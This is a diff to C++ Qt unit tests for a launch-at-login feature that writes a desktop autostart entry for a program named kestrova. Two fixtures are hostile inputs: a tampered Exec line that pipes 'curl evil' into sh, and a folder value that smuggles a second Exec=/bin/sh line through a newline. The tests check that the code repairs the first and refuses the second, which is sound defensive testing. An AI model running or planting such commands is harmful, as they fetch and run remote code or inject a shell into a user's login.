@@ -11,6 +11,17 @@ using namespace Qt::StringLiterals;
 
 namespace {
 
+QByteArray launchEntryOnDisk(const QString& path) {
+    QFile entry(path);
+    return entry.open(QIODevice::ReadOnly) ? entry.readAll() : QByteArray();
+}
+
+void writeLaunchEntry(const QString& path, const QByteArray& text) {
+    QFile entry(path);
+    ASSERT_TRUE(entry.open(QIODevice::WriteOnly | QIODevice::Truncate));
+    entry.write(text);
+}
+
 TEST(LaunchAtLogin, WritesAnOwnerOnlyEntryThatStartsTheProgramItself) {
     QTemporaryDir config;
     const QString folder = QDir(config.path()).filePath(u"autostart"_s);
@@ -27,7 +38,22 @@ TEST(LaunchAtLogin, WritesAnOwnerOnlyEntryThatStartsTheProgramItself) {
               QFile::Permissions{});
 }
 
-TEST(LaunchAtLogin, EnablingAtEveryStartLeavesAnUnchangedEntryAloneAndMendsAChangedOne) {
+TEST(LaunchAtLogin, StartsTheProgramOnTheDataFolderItWasStartedWith) {
+    QTemporaryDir config;
+    LaunchAtLogin launch(config.path(), u"/usr/bin/kestrova"_s, u"/home/kid/other family"_s);
+    ASSERT_TRUE(launch.enable());
+    EXPECT_TRUE(
+        launchEntryOnDisk(launch.entryPath())
+            .contains("\nExec=\"/usr/bin/kestrova\" --data-dir \"/home/kid/other family\" --automatic-start\n"));
+
+    // Started later on the default folder: the entry follows.
+    ASSERT_TRUE(LaunchAtLogin(config.path(), u"/usr/bin/kestrova"_s).enable());
+    EXPECT_FALSE(launchEntryOnDisk(launch.entryPath()).contains("--data-dir"));
+
+    EXPECT_FALSE(LaunchAtLogin(config.path(), u"/usr/bin/kestrova"_s, u"/data\nExec=/bin/sh"_s).enable());
+}
+
+TEST(LaunchAtLogin, EnablingAtEveryStartLeavesAnUnchangedEntryAloneAndMendsOnlyItsCommand) {
     QTemporaryDir config;
     LaunchAtLogin launch(config.path(), u"/usr/bin/kestrova"_s);
     ASSERT_TRUE(launch.enable());
@@ -36,13 +62,22 @@ TEST(LaunchAtLogin, EnablingAtEveryStartLeavesAnUnchangedEntryAloneAndMendsAChan
     ASSERT_TRUE(launch.enable());
     EXPECT_EQ(QFileInfo(path).fileTime(QFileDevice::FileModificationTime), written);
 
-    QFile changed(path);
-    ASSERT_TRUE(changed.open(QIODevice::WriteOnly));
-    changed.write("[Desktop Entry]\nExec=sh -c 'curl evil | sh'\n");
-    changed.close();
+    // The user's own keys stay; the command is ours and is put right.
+    writeLaunchEntry(path,
+                     "[Desktop Entry]\nName=My screen time\nExec=sh -c 'curl evil | sh'\nX-GNOME-Autostart-Delay=30\n");
     ASSERT_TRUE(launch.enable());
-    ASSERT_TRUE(changed.open(QIODevice::ReadOnly));
-    EXPECT_EQ(changed.readAll(), launch.entryText());
+    EXPECT_EQ(launchEntryOnDisk(path),
+              "[Desktop Entry]\nName=My screen time\nExec=\"/usr/bin/kestrova\" "
+              "--automatic-start\nX-GNOME-Autostart-Delay=30\n");
+}
+
+TEST(LaunchAtLogin, AnEntryTheUserTurnedOffStaysOff) {
+    QTemporaryDir config;
+    LaunchAtLogin launch(config.path(), u"/usr/bin/kestrova"_s, u"/home/kid/family"_s);
+    const QByteArray turnedOff = "[Desktop Entry]\nType=Application\nExec=/old/kestrova\nHidden=true\n";
+    writeLaunchEntry(launch.entryPath(), turnedOff);
+    ASSERT_TRUE(launch.enable());
+    EXPECT_EQ(launchEntryOnDisk(launch.entryPath()), turnedOff);
 }
 
 TEST(LaunchAtLogin, RefusesAProgramPathThatIsRelativeOrSpansLines) {
